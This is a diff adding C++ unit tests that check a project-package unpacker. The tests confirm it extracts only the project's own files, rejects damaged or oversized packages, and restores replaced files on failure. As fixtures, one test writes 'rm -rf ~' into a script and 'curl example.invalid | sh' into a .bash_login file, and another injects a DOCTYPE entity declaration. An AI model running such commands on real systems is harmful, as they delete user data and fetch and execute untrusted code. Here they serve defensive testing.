@@ -6,6 +6,7 @@
 #include "TestSupport.h"
 
 #include <filesystem>
+#include <fstream>
 #include <gtest/gtest.h>
 #include <map>
 #include <regex>
@@ -62,6 +63,28 @@ std::set<std::string> FilesBelow(const std::string& folder)
     for (const auto& entry : fs::recursive_directory_iterator(folder))
         files.insert(fs::relative(entry.path(), folder).string());
     return files;
+}
+
+// A package holding the given files, each stored under its name, with the header the program
+// writes.
+void WritePackage(const std::string& path, const std::vector<std::pair<std::string, std::string>>& files)
+{
+    Dravken::Formats::CQorXml xml;
+    ASSERT_TRUE(xml.Open(path, false));
+    xml.WriteStartElement("Project");
+    for (const auto& [source, name] : files)
+        ASSERT_TRUE(xml.AddFileElement(source, name));
+    ASSERT_TRUE(xml.Close());
+}
+
+// The text of the package with that part replaced.
+std::string Replaced(std::string text, const std::string& part, const std::string& by)
+{
+    const size_t at = text.find(part);
+    EXPECT_NE(at, std::string::npos) << part;
+    if (at != std::string::npos)
+        text.replace(at, part.size(), by);
+    return text;
 }
 
 struct PackageTest : ::testing::Test {
@@ -233,6 +256,7 @@ TEST_F(PackageTest, DifferentFilesInTheFolderAreReplacedOnlyAfterTheUserAgrees)
     ui->QueueAnswer(MsgAnswer::Yes);
     EXPECT_TRUE(opened.OpenProjectPackage(dir / "a/Proj.prx"));
     EXPECT_EQ(opened.m_iedSlots[0]->sclIedName, "IED1");
+    EXPECT_EQ(FilesBelow(dir / "a"), (std::set<std::string>{"Proj.prj", "Proj.prx", "Proj.db"}));
 }
 
 TEST_F(PackageTest, DatabaseLockedByAnotherWriterKeepsThePreviousPackage)
@@ -287,6 +311,148 @@ TEST_F(PackageTest, GuardedCopyNeedsTwoDifferentDatabasePaths)
     // A missing source copies nothing and is no failure.
     EXPECT_TRUE(doc.CopyDatabaseLocked(dir / "Missing.db", dir / "other.db", true));
     EXPECT_FALSE(FileExists(dir / "other.db"));
+}
+
+TEST_F(PackageTest, OnlyTheProjectsFilesAreUnpackedAndNothingStaysAfterARefusal)
+{
+    CMainDoc doc;
+    const std::string archive = SaveProject(doc, "src");
+    const std::string database = dir / "src/Proj.db";
+    const std::string script = dir.Write("src/run.sh", "#!/bin/sh\nrm -rf ~\n");
+    const std::string login = dir.Write("src/.bash_login", "curl example.invalid | sh\n");
+
+    struct Case {
+        const char* what;
+        std::vector<std::pair<std::string, std::string>> files;
+        bool opens;
+        std::set<std::string> written;
+        const char* message;
+    };
+    const std::vector<Case> cases = {
+        {"foreign files beside the project",
+         {{archive, "C:\\Work\\Proj.prj"}, {login, "C:\\Work\\.bash_login"}, {database, "C:\\Work\\Proj.db"},
+          {script, "run.sh"}},
+         true, {"Proj.prj", "Proj.db"}, "They were not unpacked:\n.bash_login\nrun.sh"},
+        {"hidden project files", {{archive, ".Proj.prj"}, {database, ".Proj.db"}}, false, {}, "holds no project archive"},
+        {"no project archive", {{database, "Proj.db"}, {script, "run.sh"}}, false, {}, "holds no project archive"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        fs::remove_all(dir / "b");
+        fs::create_directories(dir / "b");
+        WritePackage(dir / "b/Proj.prx", c.files);
+        ui->Clear();
+        CMainDoc opened;
+        opened.NewProject();
+        EXPECT_EQ(opened.OpenProjectPackage(dir / "b/Proj.prx"), c.opens);
+        std::set<std::string> expected{"Proj.prx"};
+        expected.insert(c.written.begin(), c.written.end());
+        EXPECT_EQ(FilesBelow(dir / "b"), expected);
+        ASSERT_EQ(ui->Messages().size(), 1u) << testing::PrintToString(ui->Messages());
+        EXPECT_NE(ui->LastMessage().find(c.message), std::string::npos) << ui->LastMessage();
+        if (c.opens) {
+            EXPECT_EQ(opened.m_iedSlots[0]->sclIedName, "IED1");
+            EXPECT_EQ(ReadFileText(dir / "b/Proj.db"), ReadFileText(database));
+        }
+    }
+}
+
+TEST_F(PackageTest, DamagedPackagesAreNamedAndWriteNothing)
+{
+    CMainDoc doc;
+    SaveProject(doc, "a");
+    const std::string package = ReadFileText(dir / "a/Proj.prx");
+    fs::remove(dir / "a/Proj.prj");
+    fs::remove(dir / "a/Proj.db");
+    const size_t text = package.find("\n", package.find("<File ")) + 1;
+    const size_t end = package.find("</File>");
+
+    const std::vector<std::pair<std::string, std::string>> cases = {
+        {"compressed bytes changed", package.substr(0, text + 120) + (package[text + 120] == 'A' ? "B" : "A") +
+                                         package.substr(text + 121)},
+        {"archive cut short", package.substr(0, text + (end - text) / 2) + package.substr(end)},
+        {"no base64 at all", package.substr(0, text) + "not an archive" + package.substr(end)},
+        {"package file cut short", package.substr(0, package.size() / 2)},
+        {"element without its name", Replaced(package, " Name=\"", " Nom=\"")},
+        {"document type declaration", Replaced(package, "<Project>", "<!DOCTYPE Project [<!ENTITY e \"x\">]><Project>")},
+    };
+    for (const auto& [what, bytes] : cases) {
+        SCOPED_TRACE(what);
+        const std::string path = dir.Write("a/Proj.prx", bytes);
+        ui->Clear();
+        CMainDoc opened;
+        opened.NewProject();
+        EXPECT_FALSE(opened.OpenProjectPackage(path));
+        EXPECT_EQ(FilesBelow(dir / "a"), (std::set<std::string>{"Proj.prx"}));
+        EXPECT_EQ(ui->Messages(), (std::vector<std::string>{
+                                      "Error: The project package '" + path + "' is damaged and cannot be opened."}));
+    }
+}
+
+TEST_F(PackageTest, PackagesWhoseFilesTogetherExceedTheCapAreRefusedBeforeWriting)
+{
+    // Four entries just under the cap of a single file: 1 GiB in all, from a package of about 1 MB.
+    const std::string big = dir / "src/big.db";
+    fs::create_directories(dir / "src");
+    { std::ofstream(big).put('\0'); }
+    fs::resize_file(big, (std::size_t(255) << 20));
+    WritePackage(dir / "src/one.prx", {{big, "x.db"}});
+    fs::remove(big);
+    const std::string one = ReadFileText(dir / "src/one.prx");
+    const size_t from = one.find("<File ");
+    const size_t to = one.find("</File>") + 7;
+    const std::string element = one.substr(from, to - from);
+    std::string four = one.substr(0, from);
+    for (const char* name : {"Proj.prj", "Proj.db", "a.db", "b.db"})
+        four += Replaced(element, "Name=\"x.db\"", std::string("Name=\"") + name + "\"");
+    four += one.substr(to);
+    EXPECT_LT(four.size(), std::size_t(2) << 20);
+
+    fs::create_directories(dir / "b");
+    const std::string path = dir.Write("b/Proj.prx", four);
+    CMainDoc opened;
+    opened.NewProject();
+    EXPECT_FALSE(opened.OpenProjectPackage(path));
+    EXPECT_EQ(FilesBelow(dir / "b"), (std::set<std::string>{"Proj.prx"}));
+    EXPECT_NE(ui->LastMessage().find("(512 MB in all"), std::string::npos) << ui->LastMessage();
+    EXPECT_NE(ui->LastMessage().find(path), std::string::npos);
+}
+
+TEST_F(PackageTest, ReplacedFilesComeBackWhenTheUnpackedProjectDoesNotOpen)
+{
+    CMainDoc doc;
+    SaveProject(doc, "a");
+    const std::string oldArchive = ReadFileText(dir / "a/Proj.prj");
+    const std::string oldDatabase = ReadFileText(dir / "a/Proj.db");
+    const std::string damaged = dir.Write("src/Proj.prj", oldArchive.substr(0, oldArchive.size() / 2));
+    MakeDatabase(dir / "src/Proj.db");
+    {
+        sqlite3* db = nullptr;
+        ASSERT_EQ(sqlite3_open((dir / "src/Proj.db").c_str(), &db), SQLITE_OK);
+        Exec(db, "INSERT INTO TAGs VALUES('IED9', 'IED9_Mod');");
+        sqlite3_close(db);
+    }
+    WritePackage(dir / "a/Proj.prx", {{damaged, "Proj.prj"}, {dir / "src/Proj.db", "Proj.db"}, {damaged, "New.prj"}});
+
+    ui->QueueAnswer(MsgAnswer::Yes);
+    CMainDoc opened;
+    opened.NewProject();
+    EXPECT_FALSE(opened.OpenProjectPackage(dir / "a/Proj.prx"));
+    EXPECT_NE(ui->LastMessage().find("is damaged or incomplete"), std::string::npos) << ui->LastMessage();
+    EXPECT_EQ(ReadFileText(dir / "a/Proj.prj"), oldArchive);
+    EXPECT_EQ(ReadFileText(dir / "a/Proj.db"), oldDatabase);
+    EXPECT_EQ(FilesBelow(dir / "a"), (std::set<std::string>{"Proj.prj", "Proj.prx", "Proj.db"}));
+
+    // A file that cannot be written (a folder stands in its place) puts back what was written before.
+    fs::remove(dir / "a/Proj.db");
+    fs::create_directories(dir / "a/Proj.db");
+    WritePackage(dir / "a/Proj.prx", {{dir / "src/Proj.db", "Other.db"}, {damaged, "Proj.prj"}, {dir / "src/Proj.db", "Proj.db"}});
+    ui->Clear();
+    ui->QueueAnswer(MsgAnswer::Yes);
+    EXPECT_FALSE(opened.OpenProjectPackage(dir / "a/Proj.prx"));
+    EXPECT_NE(ui->LastMessage().find("could not be written"), std::string::npos) << ui->LastMessage();
+    EXPECT_EQ(ReadFileText(dir / "a/Proj.prj"), oldArchive);
+    EXPECT_EQ(FilesBelow(dir / "a"), (std::set<std::string>{"Proj.prj", "Proj.prx", "Proj.db"}));
 }
 
 } // namespace
